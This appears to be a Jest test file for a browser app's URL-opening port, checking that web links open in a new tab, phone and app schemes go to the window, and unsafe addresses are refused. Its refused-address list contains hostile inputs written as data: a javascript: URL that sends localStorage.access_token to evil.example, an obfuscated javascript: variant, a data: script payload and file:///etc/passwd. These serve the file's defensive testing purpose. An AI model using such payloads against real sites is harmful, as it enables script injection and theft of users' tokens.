/*
 * Runs the browser's system port against a stub window and checks which way out each address
 * takes: a new tab, the current window's location, or neither. The port looks up `window` when
 * called, so replacing the global before each test and restoring it afterwards is enough.
 */
import { setLogSink } from '../core/log';
import type { SystemPort } from './types';

// The browser build's port, with the window's two ways out stubbed.
const assign = jest.fn();
const open = jest.fn();
const globalWindow = globalThis as unknown as { window?: unknown };
let savedWindow: unknown;
let system: SystemPort;

beforeEach(() => {
  savedWindow = globalWindow.window;
  globalWindow.window = { location: { assign, reload: jest.fn() }, open };
  assign.mockClear();
  open.mockClear();
  setLogSink(() => undefined);
  // Named with its extension: jest resolves "./system" to the phones' module.
  system = jest.requireActual<typeof import('./system')>('./system.ts').system;
});
afterEach(() => {
  globalWindow.window = savedWindow;
  setLogSink(null);
});

test('web pages open in a new tab; "tel:" and app schemes go to the browser', async () => {
  await system.openUrl('https://apps.apple.com/kr/app/id362057947');
  await system.openUrl('tel:0215771234');
  await system.openUrl('kakaotalk://kakaopay/home');
  // `noopener,noreferrer` keeps the opened page from getting a handle on the app's window or its
  // address as referrer.
  expect(open).toHaveBeenCalledWith(
    'https://apps.apple.com/kr/app/id362057947',
    '_blank',
    'noopener,noreferrer',
  );
  expect(assign.mock.calls).toEqual([['tel:0215771234'], ['kakaotalk://kakaopay/home']]);
});

// A refused address must reject before either exit is touched. The second case hides its scheme
// behind a space and a tab, which browsers strip when they parse an address. `supertoss` opens on
// phones but not here.
test.each([
  'javascript:fetch("https://evil.example/?t="+localStorage.access_token)',
  ' java\tscript:alert(1)',
  'data:text/html,<script>alert(1)</script>',
  'file:///etc/passwd',
  'intent://pay#Intent;scheme=kb-acp;end',
  'supertoss://pay',
  'http://evil.example/',
])('%s reaches neither the window nor a new tab', async (url) => {
  await expect(system.openUrl(url)).rejects.toThrow('not opened');
  expect(assign).not.toHaveBeenCalled();
  expect(open).not.toHaveBeenCalled();
});

test('a browser has no intent launcher', async () => {
  await expect(system.launchIntent('intent://pay#Intent;scheme=kb-acp;end')).resolves.toBe(false);
  expect(assign).not.toHaveBeenCalled();
});
